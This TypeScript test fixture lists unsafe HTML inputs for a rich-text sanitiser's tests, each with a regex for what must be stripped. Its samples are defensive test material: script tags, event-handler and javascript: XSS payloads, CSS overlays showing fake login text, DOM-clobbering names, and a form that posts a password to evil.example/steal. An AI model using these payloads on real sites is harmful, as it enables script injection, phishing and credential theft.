// Backend texts the rich-text sanitiser must defuse: what each is, the text, and what must not
// be left of it. Shared by the sanitiser's tests and the browser test of the real browser's path.
export const UNSAFE_TEXTS: [what: string, html: string, bad: RegExp][] = [
  ['script element', '<p>a</p><script>alert(1)</script>', /<script/i],
  ['style element', '<style>body{display:none}</style><p>a</p>', /<style/i],
  ['iframe', '<iframe src="https://x.example"></iframe><p>a</p>', /<iframe/i],
  ['event handler', '<img src="https://x.example/a.png" onerror="alert(1)">', /onerror/i],
  ['handler on any element', '<div onclick="steal()">a</div>', /onclick/i],
  ['javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript/i],
  ['obfuscated javascript: link', '<a href="java\tscript:alert(1)">go</a>', /script:/i],
  ['upper-case scheme', '<a href="JAVASCRIPT:alert(1)">go</a>', /javascript/i],
  ['svg with script', '<svg><script>alert(1)</script></svg>', /<script/i],
  ['data: html in a link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:text/i],
  ['data: html in a picture', '<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
  ['address on another host without a scheme', '<img src="//evil.example/a.png">', /evil/i],
  [
    'full-screen overlay',
    '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:9999;background:#fff">假登录</div>',
    /position|z-index|\btop:|\bleft:|\bright:|\bbottom:/i,
  ],
  ['content lifted by a transform', '<p style="transform: translateY(-400px)">x</p>', /transform/i],
  [
    'content lifted by a negative margin',
    '<p style="margin-top: -800px; float: left">x</p>',
    /margin|float/i,
  ],
  ['borrowed overlay class of the app', '<div class="van-overlay qn-layer">x</div>', /van-|qn-/],
  [
    "a component's scoped overlay",
    '<div class="kp-mask" data-v-7ba5bd90="">登录已过期</div><p data-v-1a2b3c4d>x</p>',
    /kp-mask|data-v-/,
  ],
  [
    'names that clobber the page',
    '<img name="createElement" src="/img/a.png"><form name="cookie"></form><a id="location" href="/x">x</a><img id="getElementById">',
    /createElement|cookie|location|getElementById/,
  ],
  ['ping on a link', '<a href="https://example.com/" ping="https://evil.example/track">x</a>', /ping|evil/i],
  [
    'form posting to another site',
    '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password">' +
      '<select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">提交</button></form>',
    /<form|<input|<select|<textarea|<button|evil/i,
  ],
]
